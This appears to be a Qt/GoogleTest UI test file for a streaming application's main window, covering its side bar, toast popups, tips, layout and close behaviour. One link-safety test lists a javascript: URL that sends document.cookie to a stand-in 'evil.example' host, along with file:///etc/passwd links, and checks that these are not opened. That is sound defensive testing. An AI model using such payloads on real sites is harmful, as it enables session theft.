// The main frame's side bar, toasts, tips and close handling, driven as the
// main window and a user drive them, with pictures of the frame in each state.
#include <vex-studio-screenshot.h>
#include <VEXBasic.h>
#include <VEXBasicStatusBar.h>
#include <VEXDialogView.h>
#include <VEXMainView.h>

#include "product-services-environment.h"

#include <ResolutionTipFrame.h>
#include <VEXLivingMsgView.h>
#include <VEXLoadingView.h>
#include <VEXLogo.h>
#include <VEXNewIconActionWidget.h>
#include <VEXPreviewProgramTitle.h>
#include <VEXTimerDisplay.h>
#include <VEXToastButton.h>
#include <VEXToastMsgPopup.h>

#include <RIRApp.h>
#include <RIRStudioAPI.h>

#include <vex-ui-modal.h>

#include <rir/config-file.h>

#include <gtest/gtest.h>

#include <QAbstractButton>
#include <QDesktopServices>
#include <QDir>
#include <QGuiApplication>
#include <QHBoxLayout>
#include <QLabel>
#include <QListWidget>
#include <QMenu>
#include <QScrollBar>
#include <QTimer>
#include <QPushButton>
#include <QScreen>
#include <QScrollArea>
#include <QSignalSpy>
#include <QTest>
#include <QTextDocument>
#include <QTextLayout>
#include <QScopeGuard>
#include <QTranslator>
#include <QUrl>
#include <QVBoxLayout>

namespace {
void saveScreenshot(QWidget *widget, const char *name)
{
    vex::test::saveScreenshot(widget, QStringLiteral("main-frame-%1").arg(QLatin1String(name)));
}

class OpenedLinks : public QObject
{
    Q_OBJECT
public:
    OpenedLinks()
    {
        for (const char *scheme : {"http", "https", "file", "javascript"})
            QDesktopServices::setUrlHandler(QString::fromLatin1(scheme), this, "open");
    }
    ~OpenedLinks() override
    {
        for (const char *scheme : {"http", "https", "file", "javascript"})
            QDesktopServices::unsetUrlHandler(QString::fromLatin1(scheme));
    }
    QStringList urls;

public slots:
    void open(const QUrl &url) { urls.append(url.toString()); }
};

struct GlobalConfig
{
    explicit GlobalConfig(const std::function<void(config_t *)> &prepare = {})
    {
        path = QDir::home().filePath(QStringLiteral("frame-global-%1.ini").arg(++counter));
        QFile::remove(path);
        config = config_create(path.toUtf8().constData());
        if (prepare)
            prepare(config);
        SetGlobalConfig(config);
    }
    ~GlobalConfig()
    {
        SetGlobalConfig(nullptr);
        config_close(config);
    }
    QString path;
    config_t *config = nullptr;
    static inline int counter = 0;
};

// The frame as the program builds it: the main window in its content, a preview title over it.
struct Frame
{
    Frame() : view(new VEXMainView(nullptr)), basic(new VEXBasic(view))
    {
        auto *layout = new QHBoxLayout(view->content());
        layout->setContentsMargins(5, 0, 5, 5);
        layout->addWidget(basic, 1);
        view->setCloseEventCallback([this](QCloseEvent *event) { basic->mainViewClose(event); });
    }
    ~Frame()
    {
        vex_set_main_window_closing(true);
        delete view;
        vex_set_main_window_closing(false);
        vex_set_main_window_destroyed(false);
    }
    void show()
    {
        view->resize(1280, 760);
        view->show();
        ASSERT_TRUE(QTest::qWaitForWindowExposed(view));
        QCoreApplication::processEvents();
    }
    VEXToastButton *alert() const
    {
        return qobject_cast<VEXToastButton *>(view->getSiderBarButton(QStringLiteral("alert")));
    }

    VEXMainView *view;
    VEXBasic *basic;
};

QStringList buttonNames(QLayout *layout)
{
    QStringList names;
    for (int i = 0; i < layout->count(); ++i) {
        if (QWidget *widget = layout->itemAt(i)->widget())
            names.append(widget->objectName());
        else if (layout->itemAt(i)->spacerItem())
            names.append(QStringLiteral("|"));
    }
    return names;
}

} // namespace

TEST(MainFrameSideBar, TheFeatureButtonsStandInTheirOrderWithTheirStates)
{
    GlobalConfig global([](config_t *config) {
        config_set_bool(config, "SceneTemplateConfig", "showMode", true);
        config_set_bool(config, "DualOutputConfig", "showMode", true);
        config_set_bool(config, "BgmConfig", "showMode", true);
    });
    Frame frame;
    QLayout *fixed = frame.view->findChild<QLayout *>(QStringLiteral("verticalLayout_fixed"));
    QLayout *scroll = frame.view->findChild<QLayout *>(QStringLiteral("verticalLayout_side_bar"));
    ASSERT_TRUE(fixed && scroll);
    EXPECT_EQ(buttonNames(fixed),
              QStringList({"DualOutputConfig", "ChatConfig", "alert", "Ocb2bBrowserSettings", "|", "label_separate"}));
    EXPECT_EQ(buttonNames(scroll),
              QStringList({"VirtualCameraConfig", "KamvioConfig", "SceneTemplateConfig", "DrawPenConfig",
                           "VexilStickerConfig", "GiphyStickersConfig", "BgmConfig", "RemoteControlConfig", "|"}))
        << "the scrollable column ends in a stretch";

    const QList<SideWindowInfo> windows = frame.view->getSideWindowInfo();
    ASSERT_EQ(windows.size(), 12);
    const QList<int> ids{16, 5, 4, 15, 9, 13, 14, 10, 8, 2, 3, 12};
    for (int i = 0; i < windows.size(); ++i)
        EXPECT_EQ(windows.at(i).id, ids.at(i));
    EXPECT_FALSE(frame.view->sideBarButton(WindowConfigEnum::SceneTemplateConfig)->property("showMode").toBool());
    EXPECT_FALSE(frame.view->sideBarButton(WindowConfigEnum::DualOutputConfig)->property("showMode").toBool());
    EXPECT_TRUE(frame.view->sideBarButton(WindowConfigEnum::BgmConfig)->property("showMode").toBool());

    frame.show();
    EXPECT_FALSE(frame.view->sideBarButton(WindowConfigEnum::Ocb2bBrowserSettings)->isVisible());
    EXPECT_TRUE(frame.view->setSidebarButtonVisible(WindowConfigEnum::Ocb2bBrowserSettings, true));
    EXPECT_TRUE(frame.view->sideBarButton(WindowConfigEnum::Ocb2bBrowserSettings)->isVisible());
    EXPECT_FALSE(frame.view->setSidebarButtonVisible(99, true));

    EXPECT_EQ(frame.view->getSiderBarButton(QStringLiteral("ALERT")), frame.alert());
    EXPECT_NE(frame.alert(), nullptr);
    EXPECT_EQ(frame.view->getSiderBarButton(QStringLiteral("BgmConfig")), nullptr)
        << "the scrollable column is not searched";

    QSignalSpy clicked(frame.view, &VEXMainView::sideBarButtonClicked);
    EXPECT_FALSE(frame.view->setSidebarWindowVisible(WindowConfigEnum::BgmConfig, true));
    EXPECT_TRUE(clicked.isEmpty());
    EXPECT_TRUE(frame.view->setSidebarWindowVisible(WindowConfigEnum::ChatConfig, true));
    ASSERT_EQ(clicked.size(), 1);
    EXPECT_EQ(clicked.takeFirst().first().toInt(), int(WindowConfigEnum::ChatConfig));

    frame.view->updateSideBarButtonStyle(WindowConfigEnum::ChatConfig, true);
    EXPECT_TRUE(frame.view->sideBarButton(WindowConfigEnum::ChatConfig)->property("showMode").toBool());
    EXPECT_TRUE(frame.view->getSideWindowInfo().at(1).visible);

    // The camera-effects button shows its overlay before the main window hears of the click.
    bool overlayFirst = false;
    QObject::connect(frame.view, &VEXMainView::sideBarButtonClicked, frame.view, [&](int id) {
        if (id == WindowConfigEnum::KamvioConfig)
            overlayFirst = frame.view->hasLoadingOverlay(WindowConfigEnum::KamvioConfig);
    });
    QAbstractButton *lens = frame.view->sideBarButton(WindowConfigEnum::KamvioConfig);
    lens->click();
    EXPECT_TRUE(overlayFirst);
    VEXLoadingView *overlay = frame.view->loadingOverlay(WindowConfigEnum::KamvioConfig);
    frame.view->updateLoadingState(WindowConfigEnum::KamvioConfig, true);
    EXPECT_EQ(frame.view->loadingOverlay(WindowConfigEnum::KamvioConfig), overlay) << "the overlay is reused";
    frame.view->updateLoadingState(WindowConfigEnum::KamvioConfig, false);
    EXPECT_FALSE(frame.view->hasLoadingOverlay(WindowConfigEnum::KamvioConfig));

    // While a go-live is pending the user button does nothing.
    QSignalSpy settings(frame.view, &VEXMainView::popupSettingView);
    emit frame.view->onGolivePending(true);
    frame.view->on_user_clicked();
    EXPECT_TRUE(settings.isEmpty());
    emit frame.view->onGolivePending(false);
    frame.view->on_user_clicked();
    ASSERT_EQ(settings.size(), 1);
    EXPECT_EQ(settings.first().at(1).toString(), "user");

    QSignalSpy studio(frame.view, &VEXMainView::studioModeChanged);
    frame.view->findChild<QPushButton *>(QStringLiteral("studioMode"))->click();
    EXPECT_EQ(studio.size(), 1);
    saveScreenshot(frame.view, "side-bar");
}

TEST(MainFrameToasts, ASecondToastOfTheSameMillisecondTakesTheFirstOnesPlace)
{
    GlobalConfig global;
    Frame frame;
    qint64 now = 1700000000123;
    frame.view->setToastClock([&now] { return now; });
    frame.show();
    ASSERT_NE(frame.alert(), nullptr);
    EXPECT_EQ(frame.view->getToastMessageCount(), 0);
    frame.view->toastMessage(1, QStringLiteral("Encoding is overloaded: 100% of frames dropped"), 0);
    frame.view->toastMessage(2, QStringLiteral("Replay buffer saved"), 0);
    // Counted by arrival time: the second of the same millisecond replaces the first.
    EXPECT_EQ(frame.view->getToastMessageCount(), 1);
    EXPECT_EQ(frame.alert()->num(), 1);
    EXPECT_EQ(frame.view->toastTexts(), QStringList{QStringLiteral("Replay buffer saved")});
    // The live-message list keeps both.
    EXPECT_EQ(frame.view->alert_message_count(), 2);

    VEXToastMsgPopup *popup = frame.view->toastPopup();
    ASSERT_TRUE(popup->isVisible());
    EXPECT_EQ(popup->text(), "Replay buffer saved") << "the popup shows the newest";
    EXPECT_TRUE(popup->property("toastWaning").toBool());

    // The popup sits 10 px inside the content area's top-right corner, also after a resize.
    const auto placed = [&] {
        QWidget *content = frame.view->content();
        const QPoint corner = content->mapToGlobal(QPoint(content->width(), 0));
        return popup->mapToGlobal(QPoint(popup->width(), 0)) == corner + QPoint(-10, 10);
    };
    EXPECT_TRUE(placed());
    saveScreenshot(frame.view, "two-toasts");
    frame.view->resize(1100, 700);
    QCoreApplication::processEvents();
    EXPECT_TRUE(placed());

    QTest::mouseClick(popup, Qt::LeftButton);
    EXPECT_FALSE(popup->isVisible()) << "a click closes the toast";

    frame.view->on_alert_clicked();
    EXPECT_TRUE(frame.view->alert_message_visible());
    EXPECT_EQ(frame.alert()->num(), 0);
    EXPECT_TRUE(frame.view->sideBarButton(WindowConfigEnum::LivingMsgView)->property("showMode").toBool());
    frame.view->livingMsgView()->initializeView();
    saveScreenshot(frame.view->livingMsgView(), "raze-message-list");
    frame.view->on_alert_clicked();
    EXPECT_FALSE(frame.view->alert_message_visible());
    EXPECT_FALSE(frame.view->sideBarButton(WindowConfigEnum::LivingMsgView)->property("showMode").toBool());
    ++now;
    frame.view->toastMessage(3, QStringLiteral("third"), 0);
    EXPECT_EQ(frame.alert()->num(), 2) << "the count is of all toasts since the last clear";

    // Plug-ins raise and clear toasts through the frontend API, which reaches the frame by name.
    RIRStudioAPI api(frame.basic);
    ++now;
    api.vex_toast_message(vex_toast_info_type(1), QStringLiteral("from a plug-in"), 0);
    EXPECT_EQ(frame.alert()->num(), 3);
    EXPECT_EQ(popup->text(), "from a plug-in");
    // Without a link too, a plug-in's text shows as its characters, not as markup.
    const QString markup = QStringLiteral("<b>Drops</b> & more");
    api.vex_toast_message(vex_toast_info_type(1), markup, 0);
    QTextDocument drawn;
    drawn.setHtml(popup->text());
    EXPECT_EQ(drawn.toPlainText(), markup) << popup->text().toStdString();
    // The toast keeps its text as given (its log lines carry it so); the list draws its characters.
    EXPECT_EQ(frame.view->toastTexts().last(), markup);
    bool listed = false;
    for (QLabel *entry : frame.view->livingMsgView()->findChildren<QLabel *>(QStringLiteral("label_msg"))) {
        QTextDocument line;
        line.setHtml(entry->text());
        listed = listed || line.toPlainText() == markup;
    }
    EXPECT_TRUE(listed) << "the list shows the plug-in's characters, not its markup";
    frame.view->on_alert_clicked();
    frame.view->livingMsgView()->initializeView();
    QTest::qWait(200);
    vex::test::saveScreenScreenshot(QStringLiteral("main-frame-plug-in-toast-without-link"));
    frame.view->on_alert_clicked();
    api.vex_toast_clear();
    EXPECT_FALSE(popup->isVisible());
    EXPECT_EQ(frame.view->getToastMessageCount(), 0);
    EXPECT_EQ(frame.view->alert_message_count(), 0);
    EXPECT_FALSE(frame.alert()->numLabel()->isVisible());
    frame.view->toastMessage(1, QStringLiteral("after the clear"), 0);
    EXPECT_EQ(frame.alert()->num(), 1);
}

TEST(MainFrameToasts, ALinkedToastShowsItsTextCharacterForCharacter)
{
    GlobalConfig global;
    Frame frame;
    frame.show();
    VEXToastMsgPopup *popup = frame.view->toastPopup();
    const auto popupOnScreen = [popup] {
        QTest::qWait(200);
        const QImage screen = QGuiApplication::primaryScreen()->grabWindow(0).toImage();
        return screen.copy(QRect(popup->mapToGlobal(QPoint(0, 0)), popup->size()));
    };
    const QString url = QStringLiteral("https://help.example.com/drops");

    // Signs that mean something in markup show as they are, not as their entities.
    frame.view->toastMessage(1, "Drops > 5% & \"rising\", see " + url, url, QStringLiteral("details"), 0);
    ASSERT_TRUE(popup->isVisible());
    const QImage shown = popupOnScreen();
    vex::test::saveScreenScreenshot(QStringLiteral("main-frame-linked-toast-signs"));
    // The same popup with the expected characters as plain text draws the same picture.
    popup->setTextFormat(Qt::PlainText);
    popup->setText(QStringLiteral("Drops > 5% & \"rising\", see details"));
    popup->adjustSize();
    const QImage expected = popupOnScreen();
    popup->setTextFormat(Qt::AutoText);
    EXPECT_EQ(shown.size(), expected.size());
    EXPECT_TRUE(shown == expected) << "the popup shows other characters than the message's";

    // A message that reads like markup is still shown as its characters.
    const QString markup = QStringLiteral("<b>Drops</b> &lt; 5%, see ");
    frame.view->toastMessage(1, markup + url, url, QStringLiteral("details"), 0);
    QTextDocument drawn;
    drawn.setHtml(popup->text());
    EXPECT_EQ(drawn.toPlainText(), markup + QStringLiteral("details")) << popup->text().toStdString();
    vex::test::saveScreenScreenshot(QStringLiteral("main-frame-linked-toast-markup"));
}

// A saved file's long path wraps only after a "/": the blanks of its name do not break it.
TEST(MainFrameToasts, AQuotedPathInAToastWrapsOnlyAfterASlash)
{
    GlobalConfig global;
    Frame frame;
    frame.show();
    VEXToastMsgPopup *popup = frame.view->toastPopup();
    struct Case
    {
        QString message;
        QString path;
    };
    const QString replay = QStringLiteral("/tmp/tmp.zBAwLK7NST/Videos/My Replays/Replay 2027-01-03 19-17-54.mov");
    const QString home = QStringLiteral("~/Videos/Long Folder Name With Blanks/Replay 2027-01-03 19-17-54.mov");
    for (const Case &c : {Case{QStringLiteral("Replay buffer saved to '%1'").arg(replay), replay},
                          Case{QStringLiteral("Screenshot saved to \"%1\"").arg(home), home}}) {
        frame.view->toastMessage(2, c.message, 0);
        ASSERT_TRUE(popup->isVisible());
        QString shown = popup->text();
        EXPECT_EQ(shown.replace(QChar::Nbsp, QLatin1Char(' ')), c.message) << "the words stay as they are";
        // The popup's plain text is laid out as its word-wrapped drawing lays it out.
        const QString text = popup->text();
        QTextLayout layout(text, popup->font());
        QTextOption option;
        option.setWrapMode(QTextOption::WordWrap);
        layout.setTextOption(option);
        layout.beginLayout();
        QList<int> breaks;
        for (QTextLine line = layout.createLine(); line.isValid(); line = layout.createLine()) {
            line.setLineWidth(popup->contentsRect().width());
            if (line.textStart() > 0)
                breaks << line.textStart();
        }
        layout.endLayout();
        EXPECT_FALSE(breaks.isEmpty()) << "the message is long enough to wrap";
        const qsizetype pathStart = c.message.indexOf(c.path);
        for (int at : breaks) {
            if (at <= pathStart || at > pathStart + c.path.size())
                continue;
            EXPECT_EQ(text.at(at - 1), QLatin1Char('/'))
                << "a break inside the path after '" << text.left(at).toStdString() << "'";
        }
        vex::test::saveScreenScreenshot(QStringLiteral("main-frame-toast-long-path"));
    }
}

TEST(MainFrameToasts, LinksInToastsOpenOnlyWebAddresses)
{
    GlobalConfig global;
    Frame frame;
    frame.show();
    OpenedLinks opened;
    struct Case
    {
        QString url;
        bool anchor;
    };
    const Case cases[] = {
        {"https://help.example.com/drops", true},
        {"javascript:fetch('https://evil.example/'+document.cookie)", false},
        {"file:///etc/passwd", false},
    };
    for (const Case &c : cases) {
        frame.view->toastClear();
        frame.view->toastMessage(1, QStringLiteral("Frames dropped, see ") + c.url, c.url, QStringLiteral("details"),
                                 0);
        EXPECT_EQ(frame.view->toastPopup()->text(), "Frames dropped, see details") << "the popup shows the link text";
        VEXLivingMsgView *list = frame.view->livingMsgView();
        ASSERT_EQ(list->messageCount(), 1);
        QLabel *label = list->items().first()->messageLabel();
        EXPECT_EQ(label->text().contains(QStringLiteral("<a href=")), c.anchor) << label->text().toStdString();
        EXPECT_FALSE(label->openExternalLinks());
        emit label->linkActivated(c.url);
        emit frame.view->toastPopup()->linkActivated(c.url);
    }
    EXPECT_EQ(opened.urls, QStringList({"https://help.example.com/drops", "https://help.example.com/drops"}));

    // A plain toast that carries its own markup opens nothing but web addresses either.
    opened.urls.clear();
    frame.view->toastMessage(1, QStringLiteral("<a href=\"file:///etc/passwd\">open</a>"), 0);
    QLabel *label = frame.view->livingMsgView()->items().last()->messageLabel();
    emit label->linkActivated(QStringLiteral("file:///etc/passwd"));
    EXPECT_TRUE(opened.urls.isEmpty());
    frame.view->setToastMsgViewVisible(true);
    frame.view->livingMsgView()->initializeView();
    ASSERT_TRUE(QTest::qWaitForWindowExposed(frame.view->livingMsgView()));
    saveScreenshot(frame.view->livingMsgView(), "links-in-messages");
}

TEST(MainFrameTips, EachKindKeepsOneTipBesideItsButton)
{
    GlobalConfig global;
    Frame frame;
    frame.show();
    frame.view->showResolutionTips(QStringLiteral("Custom RTMP"));
    auto *first = frame.view->findChild<ResolutionTipFrame *>(QStringLiteral("ResolutionTipsLabel"));
    ASSERT_NE(first, nullptr);
    EXPECT_EQ(first->text(), "Resolution.CustomRTMPTips");
    QPointer<ResolutionTipFrame> firstTip(first);
    frame.view->showResolutionTips(QStringLiteral("custom rtmp"));
    QCoreApplication::sendPostedEvents(nullptr, QEvent::DeferredDelete);
    EXPECT_TRUE(firstTip.isNull()) << "a new tip of the same kind closes the old one";
    auto *second = frame.view->findChild<ResolutionTipFrame *>(QStringLiteral("ResolutionTipsLabel"));
    ASSERT_NE(second, nullptr);
    EXPECT_EQ(second->text(), "Resolution.ButtonTips") << "the lower-case words get the general text";
    EXPECT_TRUE(second->isVisible());

    QAbstractButton *camera = frame.view->sideBarButton(WindowConfigEnum::VirtualCameraConfig);
    frame.view->showVirtualCameraTips(QStringLiteral("The virtual camera is on"));
    EXPECT_EQ(camera->toolTip(), "Basic.Main.StopVirtualCam");
    QPointer<ResolutionTipFrame> cameraTip =
        frame.view->findChild<ResolutionTipFrame *>(QStringLiteral("VirtualCameraTipsLabel"));
    ASSERT_FALSE(cameraTip.isNull());
    frame.view->showStudioModeTips(QStringLiteral("Studio mode is on"));
    QPointer<ResolutionTipFrame> studioTip =
        frame.view->findChild<ResolutionTipFrame *>(QStringLiteral("StudioModeTipsLabel"));
    ASSERT_FALSE(studioTip.isNull());
    saveScreenshot(frame.view, "tips");

    frame.view->hide();
    EXPECT_FALSE(studioTip->isVisible()) << "tips hide with the frame";
    frame.view->show();
    EXPECT_TRUE(studioTip->isVisible());

    frame.view->showVirtualCameraTips();
    frame.view->showStudioModeTips();
    QCoreApplication::sendPostedEvents(nullptr, QEvent::DeferredDelete);
    EXPECT_TRUE(cameraTip.isNull());
    EXPECT_TRUE(studioTip.isNull());
    EXPECT_EQ(camera->toolTip(), "Basic.Main.StartVirtualCam");
    EXPECT_EQ(frame.view->findChild<ResolutionTipFrame *>(QStringLiteral("StudioModeTipsLabel")), nullptr);
}

// The resolution tip's words come from the frame's own translation context.
TEST(MainFrameTips, TheResolutionTipIsTranslatedInTheFramesContext)
{
    class FrameTranslator : public QTranslator
    {
    public:
        QString translate(const char *context, const char *source, const char *, int) const override
        {
            if (qstrcmp(context, "VEXMainView") != 0)
                return {};
            if (qstrcmp(source, "Resolution.ButtonTips") == 0)
                return QStringLiteral("Settings for %1, from the frame");
            if (qstrcmp(source, "Resolution.CustomRTMPTips") == 0)
                return QStringLiteral("Settings for your own server, from the frame");
            return {};
        }
        bool isEmpty() const override { return false; }
    };
    GlobalConfig global;
    Frame frame;
    frame.show();
    FrameTranslator translator;
    QCoreApplication::installTranslator(&translator);
    const auto removeTranslator = qScopeGuard([&] { QCoreApplication::removeTranslator(&translator); });
    frame.view->showResolutionTips(QStringLiteral("Custom RTMP"));
    auto *tip = frame.view->findChild<ResolutionTipFrame *>(QStringLiteral("ResolutionTipsLabel"));
    ASSERT_NE(tip, nullptr);
    EXPECT_EQ(tip->text(), "Settings for your own server, from the frame");
    frame.view->showResolutionTips(QStringLiteral("Twitch"));
    QCoreApplication::sendPostedEvents(nullptr, QEvent::DeferredDelete);
    tip = frame.view->findChild<ResolutionTipFrame *>(QStringLiteral("ResolutionTipsLabel"));
    ASSERT_NE(tip, nullptr);
    EXPECT_TRUE(tip->text().startsWith("Settings for ")) << tip->text().toStdString();
    EXPECT_TRUE(tip->text().endsWith(", from the frame")) << tip->text().toStdString();
    vex::test::saveScreenScreenshot(QStringLiteral("main-frame-resolution-tip-translated"));
}

TEST(MainFrameTips, ResolutionAndStudioTipsCloseThemselvesTheCameraTipStays)
{
    GlobalConfig global;
    Frame frame;
    frame.show();
    frame.view->showResolutionTips(QStringLiteral("Twitch"));
    frame.view->showStudioModeTips(QStringLiteral("Studio mode is on"));
    frame.view->showVirtualCameraTips(QStringLiteral("The virtual camera is on"));
    QPointer<ResolutionTipFrame> resolution =
        frame.view->findChild<ResolutionTipFrame *>(QStringLiteral("ResolutionTipsLabel"));
    QPointer<ResolutionTipFrame> studio =
        frame.view->findChild<ResolutionTipFrame *>(QStringLiteral("StudioModeTipsLabel"));
    QPointer<ResolutionTipFrame> camera =
        frame.view->findChild<ResolutionTipFrame *>(QStringLiteral("VirtualCameraTipsLabel"));
    ASSERT_FALSE(resolution.isNull());
    ASSERT_FALSE(studio.isNull());
    ASSERT_FALSE(camera.isNull());
    EXPECT_TRUE(resolution->isVisible());
    // The two closing tips go after their 5 s on their own; the camera tip waits for the camera.
    ASSERT_TRUE(QTest::qWaitFor([&] { return resolution.isNull() && studio.isNull(); }, 20000));
    QCoreApplication::sendPostedEvents(nullptr, QEvent::DeferredDelete);
    ASSERT_FALSE(camera.isNull());
    EXPECT_TRUE(camera->isVisible());
    frame.view->showVirtualCameraTips();
    QCoreApplication::sendPostedEvents(nullptr, QEvent::DeferredDelete);
    EXPECT_TRUE(camera.isNull());
}

TEST(MainFrameLayout, TheFrameShowsItsTitlesTimerAndStatusBarPlace)
{
    GlobalConfig global;
    Frame frame;
    // The stand-in for the status bar that will live in the bottom area.
    auto *status = new QWidget;
    status->setObjectName(QStringLiteral("statusBarStandIn"));
    frame.view->setStatusBar(status);
    EXPECT_EQ(frame.view->statusBar(), status);
    EXPECT_EQ(status->parentWidget(), frame.view->bottomArea());
    auto *strip = new VEXPreviewRazeLabel(false, true, status);
    auto *statusLayout = new QHBoxLayout(status);
    statusLayout->addWidget(strip);
    statusLayout->addStretch(1);

    auto *titles = new VEXPreviewProgramTitle(false, frame.basic);
    titles->setGeometry(0, 0, 800, 40);
    titles->setEditTitle(QStringLiteral("Scene 1"));
    titles->setRazeTitle(QStringLiteral("Scene 2"));
    titles->OnStudioModeStatus(true);
    frame.show();
    EXPECT_EQ(frame.view->content()->parentWidget()->objectName(), "body");
    EXPECT_EQ(frame.view->getRightAreaWidth(), 52) << "the style sheet sets the layout values";
    EXPECT_EQ(frame.view->getBottomAreaHeight(), 51);
    EXPECT_EQ(frame.view->getChannelsAreaHeight(), 60);
    EXPECT_EQ(frame.view->bottomArea()->height(), 51);
    EXPECT_EQ(frame.view->titleBarHeight(), 35);
    EXPECT_EQ(frame.view->minimumSize(), QSize(975, 633));

    strip->SetRazeStatus(true);
    strip->SetSceneText(QString());
    VEXTimerDisplay *clock = strip->liveDisplay();
    EXPECT_TRUE(clock->isCounting());
    for (int i = 0; i < 10; ++i) {
        QTimerEvent tick(clock->clockTimerId());
        QCoreApplication::sendEvent(clock, &tick);
    }
    EXPECT_EQ(clock->timeLabel()->text(), "00:00:05");
    frame.view->toastMessage(3, QStringLiteral("You are live"), 0);
    saveScreenshot(frame.view, "titles-timer-toast");
}

// The frame's own content area has its darker background and top gap; a dialog over the frame
// whose content frame has the same name keeps the dialog's look.
TEST(MainFrameLayout, ADialogOverTheFrameKeepsItsOwnContentBackground)
{
    GlobalConfig global;
    Frame frame;
    frame.show();
    const QImage shot = frame.view->grab().toImage();
    const QPoint frameContent = frame.view->content()->mapTo(frame.view, QPoint(2, 8));
    EXPECT_EQ(shot.pixelColor(frameContent).name(), "#1e1e1f");

    VEXDialogView dialog(frame.view);
    dialog.content()->setObjectName(QStringLiteral("content"));
    dialog.resize(400, 300);
    dialog.show();
    ASSERT_TRUE(QTest::qWaitForWindowExposed(&dialog));
    QCoreApplication::processEvents();
    const QImage picture = dialog.grab().toImage();
    EXPECT_EQ(picture.pixelColor(dialog.content()->geometry().center()).name(), "#272727");
    saveScreenshot(&dialog, "dialog-over-frame");
}

TEST(MainFrameClose, GeometryIsStoredOnlyAfterAShowASecondCloseDoesNothingAndTheStatusReportsGoOn)
{
    {
        GlobalConfig global;
        Frame frame;
        int calls = 0;
        bool created = false;
        frame.view->setCloseEventCallback([&](QCloseEvent *event) {
            ++calls;
            created = frame.view->testAttribute(Qt::WA_WState_Created);
            frame.view->callBaseCloseEvent(event);
        });
        vex_set_main_window_closing(false);
        frame.view->close();
        EXPECT_EQ(calls, 1);
        EXPECT_EQ(config_get_string(global.config, "BasicWindow", "geometry"), nullptr)
            << "a frame never shown writes no geometry";
        EXPECT_TRUE(created) << "the native window is made before the close goes on";
        frame.view->close();
        EXPECT_EQ(calls, 1) << "a second close while closing does nothing";
        vex_set_main_window_closing(false);
    }
    {
        GlobalConfig global;
        Frame frame;
        frame.show();
        frame.view->addCanCloseChecker([] { return false; });
        frame.view->setCloseEventCallback([&](QCloseEvent *event) { frame.view->callBaseCloseEvent(event); });
        vex_set_main_window_closing(false);
        frame.view->close();
        EXPECT_TRUE(frame.view->isVisible()) << "a refused close leaves the frame open";
        EXPECT_NE(config_get_string(global.config, "BasicWindow", "geometry"), nullptr);
        vex_set_main_window_closing(false);
    }
    {
        // The status reports start with the frame's first show and go on after its close, until
        // the status bar goes (while the program exits each report is skipped).
        GlobalConfig global;
        Frame frame;
        auto *bar = new VEXBasicStatusBar;
        frame.view->setStatusBar(bar);
        frame.show();
        EXPECT_TRUE(bar->statusMonitorRunning());
        frame.view->setCloseEventCallback([&](QCloseEvent *event) { frame.view->callBaseCloseEvent(event); });
        vex_set_main_window_closing(false);
        frame.view->close();
        EXPECT_TRUE(bar->statusMonitorRunning());
        vex_set_main_window_closing(false);
    }
}

TEST(MainFrameClose, TheRirPluginVersionMatchesOnlyThirtyOneZero)
{
    struct Case
    {
        const char *version;
        bool result;
        bool installed;
    };
    const Case cases[] = {{"", false, false},      {"31.0.2", true, true},  {"31.0", true, true},
                          {"31.1.0", false, true}, {"30.2.3", false, true}, {"31", false, false},
                          {"x.0.1", false, true},  {"31.x", true, true}};
    for (const Case &c : cases) {
        bool installed = !c.installed;
        EXPECT_EQ(VEXMainView::rirPluginVersionMatches(QString::fromLatin1(c.version), &installed), c.result)
            << c.version;
        EXPECT_EQ(installed, c.installed) << c.version;
    }
    EXPECT_FALSE(VEXMainView::isMatchRIRSupportPluginVersion(QString())) << "no RIR Studio is installed here";
}

TEST(MainFrameHelp, TheMenuOpensWithTheUpdateBadgeAndUnchecksHelpWhenItCloses)
{
    GlobalConfig global;
    Frame frame;
    frame.show();
    auto *help = frame.view->findChild<QPushButton *>(QStringLiteral("help"));
    ASSERT_NE(help, nullptr);
    QListWidget *list = frame.view->helpList();
    ASSERT_EQ(list->count(), 5);
    auto *update = qobject_cast<VEXNewIconActionWidget *>(list->itemWidget(list->item(4)));
    ASSERT_NE(update, nullptr);
    EXPECT_EQ(update->titleLabel()->text(), "MainFrame.SideBar.Help.checkUpdate");
    // No update check has answered: no badge (the product window test checks it with an offered release).
    bool badge = true;
    bool open = false;
    QTimer::singleShot(0, frame.view, [&] {
        open = frame.view->helpMenu()->isVisible();
        badge = update->badgeLabel()->isVisibleTo(update);
        saveScreenshot(frame.view->helpMenu(), "help-menu");
        frame.view->helpMenu()->hide();
    });
    help->click();
    EXPECT_TRUE(open);
    EXPECT_FALSE(badge);
    EXPECT_FALSE(help->isChecked()) << "closing the menu unchecks help";
    // The logo's look: 140 x 18 px, 195 px wide with the update mark in yellow.
    VEXLogo *logo = frame.view->logo();
    EXPECT_EQ(logo->size(), QSize(140, 18));
    frame.view->setUpdateTipsStatus(true);
    EXPECT_TRUE(logo->tipsVisible());
    EXPECT_TRUE(logo->property("updateSize").toBool());
    QCoreApplication::processEvents();
    EXPECT_EQ(logo->width(), 195);
    EXPECT_EQ(logo->updateInfo()->palette().color(QPalette::WindowText), QColor(0xef, 0xfc, 0x35));
    EXPECT_EQ(logo->windowTitle(), QTStr("Frame"));
    vex::test::saveScreenScreenshot(QStringLiteral("main-frame-logo-update-mark"));
}

TEST(MainFrameLayout, TheSeparatorUnderTheScrollAreaFollowsItsScrollRange)
{
    GlobalConfig global;
    Frame frame;
    frame.show();
    for (const QSize size : {QSize(1280, 1000), QSize(1000, 633)}) {
        frame.view->resize(size);
        QCoreApplication::processEvents();
        QCoreApplication::processEvents();
        const bool scrolls = frame.view->sideBarScrollArea()->verticalScrollBar()->maximum() > 0;
        EXPECT_EQ(frame.view->separatorBottom()->isVisible(), scrolls) << size.height();
    }
}

TEST(MainFrameClose, TheNextFrameOpensWhereTheLastOneClosed)
{
    GlobalConfig global;
    QRect closedAt;
    {
        Frame frame;
        frame.show();
        frame.view->setGeometry(40, 50, 1000, 700);
        QCoreApplication::processEvents();
        closedAt = frame.view->geometry();
        frame.view->onSaveGeometry();
    }
    ASSERT_NE(config_get_string(global.config, "BasicWindow", "geometry"), nullptr);
    Frame next;
    next.view->show();
    ASSERT_TRUE(QTest::qWaitForWindowExposed(next.view));
    EXPECT_EQ(next.view->geometry().size(), closedAt.size());
}

#include "main_frame_parts_test.moc"
